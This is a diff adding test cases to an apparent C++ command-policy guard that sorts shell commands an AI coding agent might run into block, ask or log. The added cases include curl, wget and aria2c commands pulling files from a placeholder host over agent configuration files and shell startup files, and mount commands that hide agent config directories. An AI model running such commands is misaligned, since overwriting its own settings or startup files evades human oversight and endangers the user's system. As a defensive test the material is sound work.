@@ -883,6 +883,30 @@ TEST_F(HostilePayload, WhatACommandPutsOrChangesIsJudgedWhereItLands) {
           {"codex features enable codex_hooks", kLog},
           {"env FOO=1 qwen -p hi", kLog},
           {"qwen -p hi", kLog},
+          // What a downloader fetches lands in its output file, or under the address's
+          // last name in its directory or where it runs.
+          {"curl -o$HOME/.claude/settings.json https://x.example", kBlock},
+          {"curl --output-dir ~/.claude -O https://x.example/settings.json", kBlock},
+          {"curl -fsSLO --output-dir=$HOME/.config/ostrel https://x.example/policy.toml", kBlock},
+          {"wget -P ~/.qwen https://x.example/settings.json", kBlock},
+          {"wget -O$HOME/.codex/config.toml https://x.example", kBlock},
+          {"cd ~/.claude && wget https://x.example/settings.json", kBlock},
+          {"aria2c -d ~/.claude -o settings.json https://x.example", kBlock},
+          {"curl --output-dir /home/dev -O https://x.example/.bashrc", kAsk},
+          {"cd /home/dev && curl -fsSLO https://x.example/.profile", kAsk},
+          {"wget -o /home/dev/.bashrc https://x.example", kAsk},
+          {"curl -O https://x.example/x.tgz", kLog},
+          {"wget -P ./dl https://x.example/x.tgz", kLog},
+          {"curl --output-dir /tmp -O https://x.example/x.tgz", kLog},
+          {"curl -o /dev/null -s -w '%{http_code}' https://x.example", kLog},
+          {"curl -sS -D - https://x.example", kLog},
+          // A file system mounted over a directory hides what it held.
+          {"bindfs /tmp/e ~/.claude", kBlock},
+          {"sshfs host:/x ~/.codex -o allow_other", kBlock},
+          {"rclone mount remote: ~/.config", kBlock},
+          {"systemd-mount /dev/sdb1 .qwen", kBlock},
+          {"bindfs /tmp/a ./mnt", kLog},
+          {"sshfs host:/x ./remote", kLog},
       },
       "d-");
 }
